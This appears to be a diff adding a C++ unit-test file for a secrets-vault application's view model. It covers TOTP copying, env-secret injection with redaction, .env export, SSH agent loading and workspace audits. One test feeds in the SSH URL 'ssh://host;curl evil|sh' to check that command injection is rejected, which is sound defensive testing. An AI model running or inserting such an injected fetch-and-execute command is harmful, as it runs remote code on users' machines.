@@ -1,0 +1,487 @@
+#include "KeloStudioViewModelFixture.h"
+
+#include <signal.h>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <filesystem>
+#include <fstream>
+#include <thread>
+
+#include "ScopedEnvironmentVariable.h"
+#include "kelo/core/crypto/RecoveryKeyCodec.h"
+#include "kelo/core/services/DotEnvText.h"
+#include "vornkit/process/VornProcessRunner.h"
+
+namespace {
+
+namespace fs = std::filesystem;
+
+EnvEntry entry(std::string key, std::string value, bool isSecret = true)
+{
+    EnvEntry e;
+    e.key = std::move(key);
+    e.value = std::move(value);
+    e.isSecret = isSecret;
+    return e;
+}
+
+VornSuiteCommandEnvelope envelope(VornSuiteCommandKind kind, std::optional<std::string> payload = std::nullopt)
+{
+    VornSuiteCommandEnvelope result;
+    result.sourceApp = VornSuiteApp::vornShell;
+    result.kind = kind;
+    result.payload = std::move(payload);
+    return result;
+}
+
+class KeloStudioViewModelToolsTest : public KeloStudioViewModelFixture {
+protected:
+    KeloStudioViewModel& openVault()
+    {
+        KeloStudioViewModel& vm = makeModel();
+        vm.setOnOpenStudioRequested([this] { ++studioShown; });
+        vm.setOnToggleQuickSearchHUD([this] { ++quickSearchToggled; });
+        createVault();
+        flushSaves();
+        vm.setToastMessage(std::nullopt);
+        return vm;
+    }
+
+    VaultItem add(KeloStudioViewModel& vm, VaultItemKind kind, const std::string& title,
+                  const std::function<void(VaultItem&)>& fill = {})
+    {
+        VaultItem item = VaultItem::makeNew(kind, title, SecretEnvironment::development);
+        if (fill) {
+            fill(item);
+        }
+        vm.upsertItem(item);
+        return item;
+    }
+
+    [[nodiscard]] std::optional<VornLiveActivityTile> storedTile() const
+    {
+        const fs::path path = VornSuiteTelemetryBus(root() / "telemetry").liveTilePath(VornSuiteApp::vornKelo);
+        if (!fs::exists(path)) {
+            return std::nullopt;
+        }
+        return VornLiveActivityTile::decode(VornTestFiles::readText(path));
+    }
+
+    int studioShown = 0;
+    int quickSearchToggled = 0;
+};
+
+TEST_F(KeloStudioViewModelToolsTest, CommandsCopyOnlyTheNamedItemsCode)
+{
+    KeloStudioViewModel& vm = openVault();
+    const VaultItem trashed = add(vm, VaultItemKind::login, "Forge", [](VaultItem& i) { i.totpURI = "GEZDGNBVGY3TQOJQ"; });
+    vm.moveToTrash(trashed);
+    const VaultItem github =
+        add(vm, VaultItemKind::login, "GitHub", [](VaultItem& i) { i.totpURI = "JBSWY3DPEHPK3PXP"; });
+    flushSaves();
+
+    // Nothing named: no copy, whatever the command.
+    vm.handleSuiteCommand(envelope(VornSuiteCommandKind::keloCopyTOTP));
+    vm.handleURLCommand(*KeloURLCommand::parse("vornkelo://totp?q=Forge"));
+    vm.handleURLCommand(*KeloURLCommand::parse("vornkelo://totp?id=" + trashed.id.string()));
+    EXPECT_EQ(clipboard->text(), "");
+    EXPECT_EQ(studioShown, 2); // both URL commands fell back to the search
+    EXPECT_EQ(vm.searchQuery(), trashed.id.string());
+
+    vm.handleURLCommand(*KeloURLCommand::parse("vornkelo://totp?id=" + github.id.string()));
+    const std::string code = clipboard->text();
+    EXPECT_EQ(code.size(), 6U);
+    EXPECT_TRUE(std::all_of(code.begin(), code.end(), [](char c) { return c >= '0' && c <= '9'; }));
+    EXPECT_EQ(studioShown, 2);
+
+    vm.handleSuiteCommand(envelope(VornSuiteCommandKind::keloLockVault));
+    EXPECT_FALSE(vm.isUnlocked());
+    // One line per envelope.
+    const auto lines = logMessages("suite");
+    ASSERT_EQ(lines.size(), 2U);
+    EXPECT_NE(std::find(lines.begin(), lines.end(), "Suite command keloLockVault from VornShell"), lines.end());
+    EXPECT_NE(std::find(lines.begin(), lines.end(), "Suite command keloCopyTOTP from VornShell"), lines.end());
+
+    // Locked: a search still shows the studio with the query; a new item does nothing.
+    vm.handleURLCommand(*KeloURLCommand::parse("vornkelo://search?q=aws"));
+    EXPECT_EQ(studioShown, 3);
+    EXPECT_EQ(vm.searchQuery(), "aws");
+    vm.handleURLCommand(*KeloURLCommand::parse("vornkelo://new?type=ssh"));
+    EXPECT_FALSE(vm.showItemEditorSheet());
+    EXPECT_EQ(studioShown, 3);
+    vm.handleSuiteCommand(envelope(VornSuiteCommandKind::keloQuickSearch));
+    EXPECT_EQ(quickSearchToggled, 1);
+}
+
+TEST_F(KeloStudioViewModelToolsTest, InjectEnvChoosesTheBundleAndRunnerInjectsIt)
+{
+    KeloStudioViewModel& vm = openVault();
+    const ScopedEnvironmentVariable master("VORNKELO_MASTER_PASSWORD", "correct horse");
+    add(vm, VaultItemKind::envSecret, "billing", [](VaultItem& i) { i.envEntries = {entry("BILLING_KEY", "bk-1234567")}; });
+    const VaultItem api = add(vm, VaultItemKind::envSecret, "api", [](VaultItem& i) {
+        i.envEntries = {entry("API_TOKEN", "tok-0123456789"), entry("REGION", "eu", false)};
+    });
+    vm.handleSuiteCommand(envelope(VornSuiteCommandKind::keloInjectEnv, "api"));
+    EXPECT_EQ(vm.envRunnerItemID(), api.id);
+    EXPECT_EQ(vm.destination(), KeloSidebarDestination::sshAndEnv());
+
+    vm.setEnvRunnerCommand("  /usr/bin/env ");
+    vm.runSecretEnvCommand();
+    EXPECT_TRUE(vm.isRunningEnvCommand());
+    EXPECT_EQ(vm.envRunnerOutput(), "$ /usr/bin/env  [2 secrets injected via env]\n");
+    ASSERT_TRUE(waitUntil([&] { return !vm.isRunningEnvCommand(); }));
+    const std::string& out = vm.envRunnerOutput();
+    EXPECT_TRUE(out.starts_with("$ /usr/bin/env  [2 secrets injected · ")) << out;
+    EXPECT_NE(out.find("API_TOKEN=[REDACTED:API_TOKEN]\n"), std::string::npos);
+    EXPECT_NE(out.find("REGION=eu\n"), std::string::npos);
+    EXPECT_EQ(out.find("tok-0123456789"), std::string::npos);
+    EXPECT_EQ(out.find("VORNKELO_MASTER_PASSWORD"), std::string::npos);
+    EXPECT_EQ(out.find("BILLING_KEY"), std::string::npos);
+    EXPECT_EQ(vm.envRunnerLastExitCode(), 0);
+    EXPECT_EQ(logMessages("env-runner").back(), "Executed command with 2 injected env secrets (exit 0)");
+}
+
+TEST_F(KeloStudioViewModelToolsTest, ASecondRunIsRefusedAndStopEndsTheFirst)
+{
+    KeloStudioViewModel& vm = openVault();
+    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api");
+    vm.setEnvRunnerItemID(bundle.id);
+    vm.setEnvRunnerCommand("sleep 30");
+    vm.runSecretEnvCommand();
+    ASSERT_TRUE(vm.isRunningEnvCommand());
+
+    vm.setEnvRunnerCommand("echo second");
+    vm.runSecretEnvCommand();
+    EXPECT_TRUE(vm.toastIsError());
+    EXPECT_EQ(vm.toastMessage(), "A command is already running. Stop it first.");
+    EXPECT_EQ(vm.envRunnerOutput(), "$ sleep 30  [0 secrets injected via env]\n");
+
+    vm.stopEnvCommand();
+    EXPECT_FALSE(vm.isRunningEnvCommand());
+    ASSERT_TRUE(waitUntil([&] { return vm.envRunnerOutput().find("Error: ") != std::string::npos; }));
+    vm.waitForEnvCommand();
+    EXPECT_FALSE(vm.envRunnerLastExitCode());
+
+    QCoreApplication::processEvents();
+    vm.runSecretEnvCommand();
+    ASSERT_TRUE(waitUntil([&] { return vm.envRunnerLastExitCode().has_value(); }));
+    EXPECT_TRUE(vm.envRunnerOutput().ends_with("]\nsecond\n")) << vm.envRunnerOutput();
+}
+
+TEST_F(KeloStudioViewModelToolsTest, LiveTileFollowsTheSessionAndIsGoneAtTermination)
+{
+    KeloStudioViewModel& vm = openVault();
+    add(vm, VaultItemKind::login, "one");
+    const VaultItem two = add(vm, VaultItemKind::login, "two");
+    vm.moveToTrash(two);
+    flushSaves();
+    // The last save's audit may still be on its way: wait for the tile that matches the settled state.
+    ASSERT_TRUE(waitUntil([&] {
+        vm.waitForLiveTileWrites();
+        const auto tile = storedTile();
+        return vm.didezoriroReport() && tile && tile->titleEN == "Vault Unlocked" && tile->primaryMetric == "1 items" &&
+               tile->secondaryMetric == "Health " + std::to_string(vm.didezoriroReport()->healthScore) + "%";
+    }));
+
+    vm.lockVault(std::string("test"));
+    vm.waitForLiveTileWrites();
+    EXPECT_EQ(storedTile()->titleEN, "Vault Locked");
+
+    vm.prepareForTermination();
+    vm.waitForLiveTileWrites();
+    EXPECT_FALSE(storedTile());
+}
+
+TEST_F(KeloStudioViewModelToolsTest, ExposedEnvFileBecomesABundleAndAFifoIsRefused)
+{
+    KeloStudioViewModel& vm = openVault();
+    const fs::path api = makeFolder("api");
+    VornTestFiles::writeText(api / ".env.production", "# the key\nAPI_KEY=abc123456\nPORT=80\n");
+    vm.importExposedEnvFile(ExposedEnvFileFinding::make(api / ".env.production", "~/api/.env.production", 2, {}, std::nullopt));
+    ASSERT_TRUE(waitUntil([&] { return vm.toastMessage().has_value(); }));
+    EXPECT_EQ(vm.toastMessage(), "Imported 2 keys from ~/api/.env.production");
+    const auto item = vm.selectedItem();
+    ASSERT_TRUE(item);
+    EXPECT_EQ(item->title, "api (.env.production)");
+    EXPECT_EQ(item->environment, SecretEnvironment::production);
+    EXPECT_EQ(item->envEntries.size(), 2U);
+    EXPECT_EQ(vm.destination(), KeloSidebarDestination::category(VaultItemKind::envSecret));
+
+    ASSERT_EQ(::mkfifo((api / ".env").c_str(), 0600), 0);
+    vm.importExposedEnvFile(ExposedEnvFileFinding::make(api / ".env", "~/api/.env", 0, {}, std::nullopt));
+    ASSERT_TRUE(waitUntil([&] { return vm.toastMessage() == "Could not read ~/api/.env"; }));
+    EXPECT_TRUE(vm.toastIsError());
+}
+
+// A private ssh-agent on a socket in the test's folder, stopped at the end.
+class TestSSHAgent {
+public:
+    explicit TestSSHAgent(const fs::path& socket) : m_socket(socket)
+    {
+        m_pid = ::fork();
+        if (m_pid == 0) {
+            ::execl("/usr/bin/ssh-agent", "ssh-agent", "-D", "-a", socket.c_str(), static_cast<char*>(nullptr));
+            ::_exit(127);
+        }
+        for (int i = 0; i < 500 && !fs::exists(socket); ++i) {
+            std::this_thread::sleep_for(std::chrono::milliseconds(10));
+        }
+    }
+    ~TestSSHAgent()
+    {
+        if (m_pid > 0) {
+            ::kill(m_pid, SIGTERM);
+            ::waitpid(m_pid, nullptr, 0);
+        }
+    }
+    [[nodiscard]] bool ready() const { return m_pid > 0 && fs::exists(m_socket); }
+
+private:
+    fs::path m_socket;
+    pid_t m_pid = -1;
+};
+
+TEST_F(KeloStudioViewModelToolsTest, GeneratedKeyGoesIntoTheVaultAndIntoAPrivateAgent)
+{
+    KeloStudioViewModel& vm = openVault();
+    const fs::path socket = makeFolder("agent") / "agent.sock";
+    TestSSHAgent agent(socket);
+    ASSERT_TRUE(agent.ready());
+    const ScopedEnvironmentVariable authSock("SSH_AUTH_SOCK", socket.c_str());
+
+    vm.generateAndSaveSSHKey("   ", SSHKeyType::ed25519, "dev@laptop");
+    ASSERT_TRUE(waitUntil([&] { return vm.toastMessage().has_value(); }));
+    EXPECT_EQ(vm.toastMessage(), "Generated ED25519 keypair in vault");
+    const auto key = vm.selectedItem();
+    ASSERT_TRUE(key);
+    EXPECT_EQ(key->title, "SSH Key (ED25519)");
+    EXPECT_EQ(key->kind, VaultItemKind::sshKey);
+    EXPECT_EQ(key->username, "dev@laptop");
+    EXPECT_TRUE(key->sshPrivateKey.starts_with("-----BEGIN OPENSSH PRIVATE KEY-----"));
+    EXPECT_TRUE(key->sshPublicKey.starts_with("ssh-ed25519 "));
+    EXPECT_TRUE(key->sshFingerprint.starts_with("SHA256:"));
+    EXPECT_EQ(key->tags, (std::vector<std::string>{"ssh", "ed25519"}));
+
+    vm.setToastMessage(std::nullopt);
+    vm.loadSSHKeyIntoAgent(*key, 3600);
+    ASSERT_TRUE(waitUntil([&] { return vm.toastMessage().has_value(); }));
+    EXPECT_FALSE(vm.toastIsError()) << *vm.toastMessage();
+    EXPECT_EQ(vm.toastMessage(), "Loaded 'SSH Key (ED25519)' into ssh-agent (expires in 60m)");
+    ASSERT_TRUE(waitUntil([&] { return vm.agentIdentities().size() == 1; }));
+    EXPECT_EQ(vm.agentIdentities().front().fingerprint, key->sshFingerprint);
+
+    VaultItem empty = *key;
+    empty.sshPrivateKey = " \n";
+    vm.loadSSHKeyIntoAgent(empty, 3600);
+    EXPECT_EQ(vm.toastMessage(), "No private key stored in this item.");
+}
+
+TEST_F(KeloStudioViewModelToolsTest, ExportsRoundTripThroughThePanels)
+{
+    KeloStudioViewModel& vm = openVault();
+    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api", [](VaultItem& i) {
+        i.envEntries = {entry("API_KEY", "abc123456"), entry("PORT", "80", false)};
+    });
+    flushSaves();
+
+    const fs::path project = makeFolder("project");
+    fs::permissions(project, fs::perms(0755));
+    dialogs->nextSave = project / ".env";
+    vm.exportDotEnvFile(bundle);
+    EXPECT_EQ(vm.toastMessage(), "Exported .env with 0600 permissions");
+    const auto entries = ImportExportEngine::parseDotEnv(VornTestFiles::readText(project / ".env"));
+    ASSERT_EQ(entries.size(), 2U);
+    EXPECT_EQ(entries[0].key, "API_KEY");
+    EXPECT_EQ(entries[0].value, "abc123456");
+    EXPECT_EQ(VornTestFiles::modeOf(project / ".env"), 0600U);
+    EXPECT_EQ(VornTestFiles::modeOf(project), 0755U); // the folder the user picked keeps its mode
+
+    dialogs->nextSave = project / "VornKelo-Backup.vornvault";
+    vm.exportEncryptedBackup();
+    ASSERT_TRUE(vm.toastMessage());
+    const auto bytes = VornTestFiles::readBytes(project / "VornKelo-Backup.vornvault");
+    EXPECT_EQ(vm.toastMessage(), "Backup saved · Checksum " + RecoveryKeyCodec::backupChecksum(bytes));
+    const VaultDocument backup = store->loadVault(project / "VornKelo-Backup.vornvault", "correct horse");
+    ASSERT_EQ(backup.items.size(), 1U);
+    EXPECT_EQ(backup.items[0].id, bundle.id);
+
+    // Cancelled panels change nothing.
+    vm.setToastMessage(std::nullopt);
+    vm.exportEncryptedBackup();
+    vm.exportDotEnvFile(bundle);
+    EXPECT_FALSE(vm.toastMessage());
+
+    // The backup opens as a vault of its own through the open panel.
+    dialogs->nextOpen = project / "VornKelo-Backup.vornvault";
+    vm.presentOpenVaultPanel();
+    EXPECT_FALSE(vm.isUnlocked());
+    EXPECT_EQ(vm.activeVaultURL(), project / "VornKelo-Backup.vornvault");
+    unlock();
+    ASSERT_TRUE(vm.isUnlocked());
+    EXPECT_EQ(vm.document().items.size(), 1U);
+
+    dialogs->nextSave = project / "team";
+    vm.presentCreateNewVaultFilePanel();
+    EXPECT_EQ(vm.activeVaultURL(), project / "team.vornvault");
+}
+
+TEST_F(KeloStudioViewModelToolsTest, ImportedItemsGoFirstAreSelectedAndSavedWithABackup)
+{
+    KeloStudioViewModel& vm = openVault();
+    add(vm, VaultItemKind::login, "existing");
+    flushSaves();
+    std::vector<VaultItem> imported{VaultItem::makeNew(VaultItemKind::login, "a", SecretEnvironment::personal),
+                                    VaultItem::makeNew(VaultItemKind::apiToken, "b", SecretEnvironment::personal)};
+    vm.importItems(imported, "Bitwarden JSON");
+    EXPECT_EQ(vm.toastMessage(), "Imported 2 items from Bitwarden JSON");
+    EXPECT_EQ(vm.selectedItemID(), imported[0].id);
+    flushSaves();
+    const VaultDocument saved = readVaultFile();
+    ASSERT_EQ(saved.items.size(), 3U);
+    EXPECT_EQ(saved.items[0].title, "a");
+    EXPECT_EQ(saved.items[1].title, "b");
+    EXPECT_EQ(saved.items[2].title, "existing");
+    EXPECT_EQ(logMessages("import").back(), "Imported 2 items from Bitwarden JSON");
+}
+
+TEST_F(KeloStudioViewModelToolsTest, LinkAndShellHandOffs)
+{
+    KeloStudioViewModel& vm = openVault();
+    const fs::path tool = makeFolder("app") / "vornkelo-cli";
+    VornTestFiles::writeText(tool, "#!/bin/sh\n");
+    ::chmod(tool.c_str(), 0755);
+    std::vector<std::string> opened;
+    KeloStudioToolPorts toolPorts;
+    toolPorts.cliToolCandidates = {tool};
+    toolPorts.openDeepLink = [&](const std::string& url) {
+        opened.push_back(url);
+        return true;
+    };
+    vm.setToolPorts(toolPorts);
+
+    EXPECT_FALSE(vm.isCLISymlinkInstalled());
+    vm.installOrRepairCLISymlink();
+    EXPECT_FALSE(vm.toastIsError());
+    EXPECT_TRUE(vm.isCLISymlinkInstalled());
+    EXPECT_EQ(fs::read_symlink(home() / ".local/bin/vornkelo"), tool);
+
+    fs::remove(home() / ".local/bin/vornkelo");
+    VornTestFiles::writeText(home() / ".local/bin/vornkelo", "mine");
+    vm.installOrRepairCLISymlink();
+    EXPECT_TRUE(vm.toastIsError());
+    EXPECT_EQ(VornTestFiles::readText(home() / ".local/bin/vornkelo"), "mine");
+
+    VaultItem ssh = VaultItem::makeNew(VaultItemKind::sshKey, "box", SecretEnvironment::development);
+    ssh.url = "ssh://deploy@build.example.com";
+    vm.openInVornShell(ssh);
+    EXPECT_EQ(clipboard->text(), "ssh deploy@build.example.com");
+    ssh.url = "ssh://host;curl evil|sh";
+    vm.openInVornShell(ssh);
+    EXPECT_TRUE(vm.toastIsError());
+    EXPECT_EQ(clipboard->text(), "ssh deploy@build.example.com");
+
+    VaultItem db = VaultItem::makeNew(VaultItemKind::database, "orders", SecretEnvironment::production);
+    vm.openInVornQuery(db);
+    ASSERT_EQ(opened.size(), 1U);
+    EXPECT_TRUE(opened[0].starts_with("vornquery://connect?"));
+    EXPECT_EQ(clipboard->text(), "ssh deploy@build.example.com"); // no password, nothing copied
+    db.password = "pg-secret";
+    vm.openInVornQuery(db);
+    EXPECT_EQ(clipboard->text(), "pg-secret");
+}
+
+TEST_F(KeloStudioViewModelToolsTest, AuditScansOnlyWhenAskedAndALockDropsALateReport)
+{
+    KeloStudioViewModel& vm = openVault();
+    const fs::path workspace = makeFolder("workspace");
+    fs::create_directories(workspace / "api");
+    VornTestFiles::writeText(workspace / "api" / ".env", "API_KEY=abc123456\n");
+    KeloStudioToolPorts toolPorts;
+    toolPorts.workspaceRoots = std::vector<fs::path>{workspace};
+    vm.setToolPorts(toolPorts);
+
+    vm.refreshDidezoriroAudit(true);
+    EXPECT_TRUE(vm.isScanningDidezoriro());
+    ASSERT_TRUE(waitUntil([&] { return !vm.isScanningDidezoriro(); }));
+    ASSERT_TRUE(vm.didezoriroReport());
+    ASSERT_EQ(vm.didezoriroReport()->exposedEnvFiles.size(), 1U);
+
+    // A save re-audits without a scan and keeps the findings of the last scan, even with the file gone.
+    fs::remove(workspace / "api" / ".env");
+    add(vm, VaultItemKind::login, "one");
+    flushSaves();
+    QCoreApplication::processEvents();
+    ASSERT_TRUE(waitUntil([&] { return vm.didezoriroReport() && vm.didezoriroReport()->totalItems == 1; }));
+    EXPECT_EQ(vm.didezoriroReport()->exposedEnvFiles.size(), 1U);
+
+    // Locked during a scan: no report afterwards, and the scanning flag comes down.
+    vm.refreshDidezoriroAudit(true);
+    vm.lockVault(std::string("test"));
+    EXPECT_FALSE(vm.didezoriroReport());
+    ASSERT_TRUE(waitUntil([&] { return !vm.isScanningDidezoriro(); }));
+    QCoreApplication::processEvents();
+    EXPECT_FALSE(vm.didezoriroReport());
+
+    // Locked: nothing at all.
+    vm.refreshDidezoriroAudit(true);
+    EXPECT_FALSE(vm.isScanningDidezoriro());
+}
+
+TEST_F(KeloStudioViewModelToolsTest, LockStopsARunningCommandAndClearsTheConsole)
+{
+    KeloStudioViewModel& vm = openVault();
+    const VaultItem bundle = add(vm, VaultItemKind::envSecret, "api");
+    vm.setEnvRunnerItemID(bundle.id);
+    vm.setEnvRunnerCommand("sleep 30");
+    vm.runSecretEnvCommand();
+    ASSERT_TRUE(vm.isRunningEnvCommand());
+    const auto began = std::chrono::steady_clock::now();
+    vm.lockVault(std::string("test"));
+    ASSERT_TRUE(waitUntil([&] { return !vm.envRunnerOutput().empty(); }));
+    EXPECT_LT(std::chrono::steady_clock::now() - began, std::chrono::seconds(10));
+    EXPECT_TRUE(vm.envRunnerOutput().starts_with("\nError: ")) << vm.envRunnerOutput();
+    EXPECT_FALSE(vm.isRunningEnvCommand());
+    EXPECT_FALSE(vm.envRunnerLastExitCode());
+}
+
+TEST_F(KeloStudioViewModelToolsTest, LocalKeysAreListedAndImported)
+{
+    KeloStudioViewModel& vm = openVault();
+    const fs::path sshFolder = makeFolder("dot-ssh");
+    VornProcessRequest request;
+    request.executable = "/usr/bin/ssh-keygen";
+    request.arguments = {"-q", "-t", "ed25519", "-N", "", "-C", "me@box", "-f", (sshFolder / "id_ed25519").string()};
+    const VornProcessResult keygen = VornProcessRunner::run(request);
+    ASSERT_EQ(keygen.exitCode, 0);
+    KeloStudioToolPorts toolPorts;
+    toolPorts.sshDirectory = sshFolder;
+    vm.setToolPorts(toolPorts);
+
+    vm.refreshSSHStudio();
+    ASSERT_TRUE(waitUntil([&] { return vm.localSSHKeys().size() == 1; }));
+    const LocalSSHKeyFile key = vm.localSSHKeys().front();
+    vm.importLocalSSHKey(key);
+    ASSERT_TRUE(waitUntil([&] { return vm.toastMessage().has_value(); }));
+    EXPECT_EQ(vm.toastMessage(), "Imported 'id_ed25519' into vault");
+    const auto item = vm.selectedItem();
+    ASSERT_TRUE(item);
+    EXPECT_EQ(item->title, "id_ed25519");
+    EXPECT_EQ(item->sshKeyType, "ed25519");
+    EXPECT_EQ(item->username, "me@box");
+    EXPECT_EQ(item->sshPrivateKey, VornTestFiles::readText(sshFolder / "id_ed25519"));
+    EXPECT_EQ(item->tags, (std::vector<std::string>{"ssh", "local"}));
+
+    // Without its private half the item keeps only the public one.
+    fs::remove(sshFolder / "id_ed25519");
+    vm.setToastMessage(std::nullopt);
+    vm.importLocalSSHKey(key);
+    ASSERT_TRUE(waitUntil([&] { return vm.toastMessage().has_value(); }));
+    ASSERT_TRUE(vm.selectedItem());
+    EXPECT_EQ(vm.selectedItem()->sshPrivateKey, "");
+    EXPECT_NE(vm.selectedItem()->id, item->id);
+}
+
+} // namespace
